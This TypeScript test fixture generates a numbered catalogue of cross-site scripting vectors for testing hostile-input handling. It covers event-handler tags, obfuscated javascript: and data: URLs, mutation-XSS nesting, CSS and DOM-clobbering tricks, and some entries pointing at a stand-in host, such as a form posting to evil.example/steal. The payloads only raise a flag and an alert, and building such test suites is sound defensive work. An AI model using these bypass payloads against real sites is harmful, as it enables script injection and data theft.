// Injection vectors for the hostile-input flows. Each one, should it ever run,
// sets `self.__qvRan` and opens an alert with its own number, so a run shows as
// a flag, a dialog or both, and names the vector that ran.

interface Vector {
  /**
   * Counts from 1 and is the entry's place in the joined template list. The same number is written
   * into the code inside `html`, so the value found in `self.__qvRan` leads straight back to this
   * entry. It shifts when a template is inserted earlier in the list, so `kind` is the steadier
   * name to quote between runs.
   */
  n: number
  /** What kind of trick it is, for the flows' reports. */
  kind: string
  /**
   * The finished markup, with the number already filled in. Some templates carry no code at all (a
   * foreign stylesheet, an overlay, a refresh to another origin). For those an unset flag proves
   * nothing, and their effect has to be looked for in the page or its requests.
   */
  html: string
}

/** The code a vector tries to run: no quotes and no blanks, so it fits any attribute form. */
const code = (n: number): string => `self.__qvRan=${n},alert(${n})`

/**
 * Encodes the text as UTF-8 and then as base64, so "data" becomes ZGF0YQ==. The result holds no
 * quotes, blanks or angle brackets, which lets a whole script element sit inside a double-quoted
 * attribute. `Buffer` belongs to Node, so the list is built on the test side and not in the page.
 */
const b64 = (text: string): string => Buffer.from(text).toString('base64')
/**
 * Writes every character as a numeric character reference: "j" becomes &#106; in decimal and
 * &#x6a; in hex. The HTML parser decodes these inside attribute values, so the browser sees the
 * plain word although the source text never contains it. Only the first UTF-16 unit of each
 * character is read, which is enough for the ASCII text passed in here.
 */
const entities = (text: string, hex: boolean): string =>
  [...text].map((c) => (hex ? `&#x${c.charCodeAt(0).toString(16)};` : `&#${c.charCodeAt(0)};`)).join('')
/**
 * Writes each character as a percent sign and two hex digits, so "j" becomes %6a; the padding
 * keeps codes below 16 at two digits. Unlike character references, these survive HTML parsing. A
 * URL scheme spelled this way is not recognised as one, while the part after `javascript:` is
 * decoded before it runs, hence one entry in `SCHEMES` for each case.
 */
const percent = (text: string): string => [...text].map((c) => `%${c.charCodeAt(0).toString(16).padStart(2, '0')}`).join('')

/**
 * Takes the code to embed and the vector's number, and returns the markup. A function with fewer
 * parameters still fits the type, so templates that embed no code simply take none.
 */
type Template = (js: string, n: number) => string

/**
 * Pairs of tag and event attribute, each becoming one vector. Some events come from loading or
 * focus alone, while others, such as `onclick` or `oncontextmenu`, need a real gesture on the
 * element before the handler has a chance to run. Order counts, because the position of a pair
 * decides its number.
 */
const HANDLERS: [string, string][] = [
  ['img', 'onerror'],
  ['img', 'onload'],
  ['svg', 'onload'],
  ['body', 'onload'],
  ['div', 'onmouseover'],
  ['div', 'onmouseenter'],
  ['p', 'onclick'],
  ['span', 'onpointerdown'],
  ['a', 'onfocus'],
  ['a', 'onblur'],
  ['b', 'onmousemove'],
  ['input', 'onfocus'],
  ['details', 'ontoggle'],
  ['video', 'onerror'],
  ['audio', 'onerror'],
  ['marquee', 'onstart'],
  ['select', 'onfocus'],
  ['textarea', 'onfocus'],
  ['button', 'onclick'],
  ['table', 'onpointerover'],
  ['li', 'onauxclick'],
  ['i', 'oncontextmenu'],
  ['em', 'ondblclick'],
  ['section', 'onanimationstart'],
  ['h3', 'ontransitionend'],
  ['object', 'onerror'],
  ['iframe', 'onload'],
  ['style', 'onload'],
  ['source', 'onerror'],
  ['track', 'onerror'],
]

/**
 * The extra attributes depend only on the tag and the event, so they are worked out once per pair
 * and the returned template closes over them. Only the code is left to fill in later.
 */
const handlerTemplates: [string, Template][] = HANDLERS.map(([tag, on]) => {
  // Gives loading elements something to load, so that a load or error event has a cause; `data` is
  // there for `object`, and the other tags ignore it. The leading blank matters in this string and
  // the next two: without it the attribute would run into the tag name.
  const extra =
    tag === 'img' || tag === 'video' || tag === 'audio' || tag === 'source' || tag === 'track' || tag === 'object' ? ' src=x data=x' : ''
  // Focus events need an element that can hold focus. `tabindex` makes it focusable, `autofocus`
  // requests focus without a gesture, and `href` turns an `a` into a real link. A blur can only
  // follow once focus has been gained, so `onblur` gets the same attributes.
  const focusable = on === 'onfocus' || on === 'onblur' ? ' tabindex=0 autofocus href=#x' : ''
  // A `details` element that starts open fires its toggle event without a click.
  const open = tag === 'details' ? ' open' : ''
  // The double quotes around the handler hold because the generated code contains none. For the
  // first pair the handler reads `self.__qvRan=1,alert(1)`. The inline style gives even inline or
  // empty elements a 60 by 20 pixel box, so that pointer events have an area to hit. The tag name
  // serves as visible text; for void elements such as `img` it ends up beside the element, since
  // they hold no content.
  return [
    `handler ${tag} ${on}`,
    (js) => `<${tag}${extra}${focusable}${open} ${on}="${js}" style="display:block;width:60px;height:20px">${tag}</${tag}>`,
  ]
})

/**
 * Each entry builds a raw URL, without escaping it for an attribute. The blank, tab, newline and
 * control character forms rely on the URL parser dropping such characters, so `java`, a tab and
 * `script:` still read as `javascript:`. The entity forms rely on the HTML parser decoding them
 * first. In the zero-padded one, the letter after 0000106 ends the number without a semicolon: 106
 * is "j", and "avascript" follows.
 */
const SCHEMES: [string, (js: string) => string][] = [
  ['javascript:', (js) => `javascript:${js}`],
  ['JaVaScRiPt:', (js) => `JaVaScRiPt:${js}`],
  ['javascript: leading blanks', (js) => ` \t\njavascript:${js}`],
  ['javascript: tab inside', (js) => `java\tscript:${js}`],
  ['javascript: newline inside', (js) => `java\nscript:${js}`],
  ['javascript: decimal entities', (js) => `${entities('javascript', false)}:${js}`],
  ['javascript: hex entities', (js) => `${entities('javascript', true)}:${js}`],
  ['javascript: &colon;', (js) => `javascript&colon;${js}`],
  ['javascript: &Tab;', (js) => `java&Tab;script:${js}`],
  ['javascript: zero-padded entity', (js) => `&#0000106avascript:${js}`],
  ['javascript: percent-encoded', (js) => `${percent('javascript')}:${js}`],
  ['javascript: percent-encoded code', (js) => `javascript:${percent(js)}`],
  ['javascript: control char', (js) => `\u0001javascript:${js}`],
  ['javascript: void wrapper', (js) => `javascript:void(${js})`],
  ['vbscript:', (js) => `vbscript:${js}`],
  ['data: text/html', (js) => `data:text/html,<script>${js}</script>`],
  ['data: base64', (js) => `data:text/html;base64,${b64(`<script>${js}</script>`)}`],
  ['data: image/svg+xml', (js) => `data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${js}'/>`],
  ['DaTa: mixed case', (js) => `DaTa:text/html,<script>${js}</script>`],
  ['data: entity-encoded', (js) => `${entities('data', true)}:text/html,<script>${js}</script>`],
]

/**
 * Puts every scheme into three places, so one new scheme adds three vectors. The link and the form
 * wait for a click, while the frame loads its address by itself. Only double quotes are escaped,
 * to keep the URL inside its attribute; escaping ampersands too would turn the entity forms into
 * literal text. The scheme name goes into the visible label unescaped, so a name containing
 * `&colon;` shows up as a colon on the page.
 */
const linkTemplates: [string, Template][] = SCHEMES.flatMap(([name, url]) => [
  [`a href ${name}`, (js) => `<a href="${url(js).replace(/"/g, '&quot;')}">link ${name}</a>`] as [string, Template],
  [`form action ${name}`, (js) => `<form action="${url(js).replace(/"/g, '&quot;')}"><button>send ${name}</button></form>`] as [
    string,
    Template,
  ],
  [`iframe src ${name}`, (js) => `<iframe src="${url(js).replace(/"/g, '&quot;')}"></iframe>`] as [string, Template],
])

/**
 * Templates that fit neither table. Handlers without quotes work only because the code has no
 * blanks or quotes, and a trailing `//` comments out whatever gets glued on behind it. The
 * unclosed image has no closing bracket of its own, so its result depends on the markup placed
 * after it. The math, svg, noscript and textarea forms depend on the same text parsing differently
 * by context, so their odd nesting must stay exactly as written. The form whose id is `__qvRan`
 * can make `self.__qvRan` return an element, so compare the flag with a number instead of testing
 * for mere presence.
 */
const otherTemplates: [string, Template][] = [
  ['script', (js) => `<script>${js}</script>`],
  ['script src data', (js) => `<script src="data:text/javascript,${js}"></script>`],
  ['script uppercase', (js) => `<SCRIPT>${js}</SCRIPT>`],
  ['script split by null', (js) => `<scr\u0000ipt>${js}</scr\u0000ipt>`],
  ['script nested', (js) => `<scr<script>ipt>${js}</scr</script>ipt>`],
  ['script in comment end', (js) => `<!--><script>${js}</script>-->`],
  ['script in cdata', (js) => `<![CDATA[><script>${js}</script>]]>`],
  ['unclosed img', (js) => `<img src=x onerror=${js}//`],
  ['img no quotes slash', (js) => `<img/src=x/onerror=${js}>`],
  ['img backtick', (js) => `<img src=\`x\` onerror=\`${js}\`>`],
  ['img srcset', (js) => `<img srcset="x 1x" onerror="${js}">`],
  ['img src javascript', (js) => `<img src="javascript:${js}">`],
  [
    'image map area',
    (js) => `<img src=x usemap=#m width=80 height=40><map name=m><area shape=rect coords=0,0,80,40 href="javascript:${js}"></map>`,
  ],
  [
    'image map area data',
    (js) =>
      `<img src=x usemap=#n width=80 height=40><map name=n><area shape=rect coords=0,0,80,40 href="data:text/html,<script>${js}</script>"></map>`,
  ],
  ['form formaction', (js) => `<form><button formaction="javascript:${js}">go</button></form>`],
  ['form input image', (js) => `<form><input type=image src=x onerror="${js}"></form>`],
  [
    'form submit to other origin',
    () => `<form action="https://evil.example/steal" method=post><input name=q value=1><input type=submit value=Submit></form>`,
  ],
  ['form target', (js) => `<form action="javascript:${js}" target=_top><input type=submit value=Go></form>`],
  ['isindex', (js) => `<isindex type=image src=1 onerror="${js}">`],
  ['base href', (js) => `<base href="javascript:${js}//"><a href="x">relative</a>`],
  ['base href other origin', () => `<base href="https://evil.example/"><a href="x">relative</a><img src="x.png">`],
  ['meta refresh javascript', (js) => `<meta http-equiv="refresh" content="0;url=javascript:${js}">`],
  ['meta refresh data', (js) => `<meta http-equiv="refresh" content="0;url=data:text/html;base64,${b64(`<script>${js}</script>`)}">`],
  ['meta refresh other origin', () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['meta csp override', () => `<meta http-equiv="Content-Security-Policy" content="script-src *">`],
  ['iframe srcdoc', (js) => `<iframe srcdoc="<script>${js}</script>"></iframe>`],
  ['iframe srcdoc entities', (js) => `<iframe srcdoc="&lt;img src=x onerror=${js}&gt;"></iframe>`],
  ['frameset', (js) => `<frameset onload="${js}"><frame src="javascript:${js}"></frameset>`],
  ['object data', (js) => `<object data="javascript:${js}"></object>`],
  ['object data base64', (js) => `<object data="data:text/html;base64,${b64(`<script>${js}</script>`)}"></object>`],
  ['embed src', (js) => `<embed src="data:text/html;base64,${b64(`<script>${js}</script>`)}">`],
  ['embed svg', (js) => `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${js}'/>">`],
  ['link import', (js) => `<link rel=import href="data:text/html,<script>${js}</script>">`],
  ['link stylesheet', () => `<link rel=stylesheet href="https://evil.example/x.css">`],
  ['svg script', (js) => `<svg><script>${js}</script></svg>`],
  ['svg script href', (js) => `<svg><script href="data:,${js}"></script></svg>`],
  ['svg a xlink', (js) => `<svg width=80 height=30><a xlink:href="javascript:${js}"><text x=0 y=20>svg link</text></a></svg>`],
  ['svg a href', (js) => `<svg width=80 height=30><a href="javascript:${js}"><rect width=80 height=30 /></a></svg>`],
  ['svg animate href', (js) => `<svg><a><animate attributeName=href values="javascript:${js}"/><text x=0 y=20>anim</text></a></svg>`],
  ['svg set href', (js) => `<svg><a><set attributeName=href to="javascript:${js}"/><text x=0 y=20>set</text></a></svg>`],
  ['svg animate onbegin', (js) => `<svg><animate onbegin="${js}" attributeName=x dur=1s>`],
  ['svg foreignObject', (js) => `<svg><foreignObject><img src=x onerror="${js}"></foreignObject></svg>`],
  [
    'svg use data',
    (js) =>
      `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='${js}'/></svg>#x"/></svg>`,
  ],
  ['svg style close', (js) => `<svg></p><style><a id="</style><img src=1 onerror=${js}>">`],
  ['svg title close', (js) => `<svg><title><img src=x onerror="${js}"></title></svg>`],
  ['svg desc', (js) => `<svg><desc><img src=x onerror="${js}"></desc></svg>`],
  ['svg handler on image', (js) => `<svg><image href=x onerror="${js}"/></svg>`],
  ['svg iframe via foreign', (js) => `<svg><foreignObject><iframe src="javascript:${js}"></iframe></foreignObject></svg>`],
  ['math mglyph style', (js) => `<math><mtext><table><mglyph><style><img src=x onerror="${js}">`],
  [
    'math mtext style',
    (js) =>
      `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror='${js}'>"></style></mtext></svg></mglyph></h1></mtext></math>`,
  ],
  ['math form mutation', (js) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${js}>`],
  [
    'math textarea mutation',
    (js) =>
      `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${js} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  ],
  ['math href', (js) => `<math href="javascript:${js}"><mi>math link</mi></math>`],
  ['math maction', (js) => `<math><maction actiontype=statusline xlink:href="javascript:${js}">click<mtext>x</mtext></maction></math>`],
  ['math annotation-xml', (js) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${js}"></annotation-xml></math>`],
  ['noscript title', (js) => `<noscript><p title="</noscript><img src=x onerror=${js}>">`],
  ['noembed', (js) => `<noembed><img title="</noembed><img src=x onerror=${js}>"></noembed>`],
  ['noframes', (js) => `<noframes><img title="</noframes><img src=x onerror=${js}>"></noframes>`],
  ['template', (js) => `<template><img src=x onerror="${js}"></template>`],
  ['xmp', (js) => `<xmp><img title="</xmp><img src=x onerror=${js}>"></xmp>`],
  ['title close', (js) => `<title><img title="</title><img src=x onerror=${js}>"></title>`],
  ['textarea close', (js) => `<textarea><img title="</textarea><img src=x onerror=${js}>"></textarea>`],
  ['comment trick', (js) => `<!--<img src="--><img src=x onerror=${js}//">`],
  ['attribute break', (js) => `<a title="x" onclick="${js}" ">attr</a>`],
  ['double attribute', (js) => `<img src=x onerror="1" onerror="${js}">`],
  ['entity in handler', (js) => `<img src=x onerror="${entities(js, false)}">`],
  ['style tag expression', (js) => `<style>*{background:url("javascript:${js}")}</style>`],
  ['style tag import', () => `<style>@import "https://evil.example/x.css";</style>`],
  ['style attr background', (js) => `<div style="background:url(javascript:${js})">bg</div>`],
  ['style attr expression', (js) => `<div style="width:expression(${js})">expr</div>`],
  ['style attr overlay', () => `<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>`],
  ['style attr behaviour', () => `<div style="behavior:url(x.htc);-moz-binding:url(x.xml#x)">binding</div>`],
  ['style animation handler', (js) => `<style>@keyframes k{}</style><div style="animation-name:k" onanimationstart="${js}">anim</div>`],
  ['css font exfil', () => `<style>@font-face{font-family:x;src:url(https://evil.example/f)}*{font-family:x}</style>`],
  ['target blank opener', () => `<a href="https://example.org/" target="_blank">outside</a>`],
  ['target named frame', () => `<a href="https://example.org/" target="_top">top</a>`],
  ['dom clobber location', () => `<a id="location" name="location" href="https://evil.example/">clobber</a>`],
  ['dom clobber form', () => `<form id="__qvRan"><input id="attributes"></form>`],
  ['data attribute', (js) => `<div data-bind="${js}" data-v-html="x">data</div>`],
  ['vue template braces', (js) => `<p>{{ ${js} }}</p>`],
  ['vue directive attr', (js) => `<p v-on:click="${js}" @click="${js}" :title="${js}">vue</p>`],
  ['button popovertarget', (js) => `<button popovertarget=x>pop</button><div popover id=x onbeforetoggle="${js}">p</div>`],
  ['contenteditable focus', (js) => `<div contenteditable onfocus="${js}" autofocus>edit</div>`],
  ['input autofocus', (js) => `<input autofocus onfocus="${js}">`],
  ['keygen', (js) => `<keygen autofocus onfocus="${js}">`],
  ['video poster', (js) => `<video poster="javascript:${js}"></video>`],
  ['audio src handler', (js) => `<audio src=x onloadstart="${js}"></audio>`],
  ['picture source', (js) => `<picture><source srcset=x onerror="${js}"><img src=x onerror="${js}"></picture>`],
  ['portal', (js) => `<portal src="javascript:${js}"></portal>`],
  ['svg inline in img', (js) => `<img src="data:image/svg+xml;base64,${b64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${js}"/>`)}">`],
  ['unicode escape handler', (js) => `<img src=x onerror="\\u0061lert(1);${js}">`],
  ['nested quotes', (js) => `<img src="x" alt='"><img src=x onerror=${js}>'>`],
  ['malformed tag', (js) => `<<img src=x onerror=${js}>>`],
  ['tag with slash attribute', (js) => `<svg/onload=${js}>`],
  ['body background', (js) => `<body background="javascript:${js}">`],
  ['table background', (js) => `<table background="javascript:${js}"><tr><td>t</td></tr></table>`],
]

/**
 * The order fixes the numbering: 30 handler vectors take 1 to 30, 20 schemes in three places take
 * 31 to 90, and the rest start at 91. Adding at the very end leaves existing numbers alone, while
 * a new handler pair moves everything behind it by one.
 */
const TEMPLATES: [string, Template][] = [...handlerTemplates, ...linkTemplates, ...otherTemplates]

/**
 * Built once when the module loads. Numbers start at `i + 1` so that the flag is never 0, which
 * would look the same as unset in a truth test. The code and `n` must come from the same index, or
 * a run would be blamed on the wrong vector.
 */
export const VECTORS: readonly Vector[] = TEMPLATES.map(([kind, template], i) => ({ n: i + 1, kind, html: template(code(i + 1), i + 1) }))

/** Splits a list into runs of at most `size`. */
export function batches<T>(list: readonly T[], size: number): T[][] {
  // An empty list skips the loop and gives no batches at all, not one empty batch.
  const out: T[][] = []
  // `size` must be above zero, since otherwise `i` never reaches the end and the loop does not
  // finish. `slice` stops at the end of the list, so five items with size 2 give runs of 2, 2 and
  // 1, in their original order. The runs are new arrays holding the same items.
  for (let i = 0; i < list.length; i += size) out.push(list.slice(i, i + size))
  return out
}
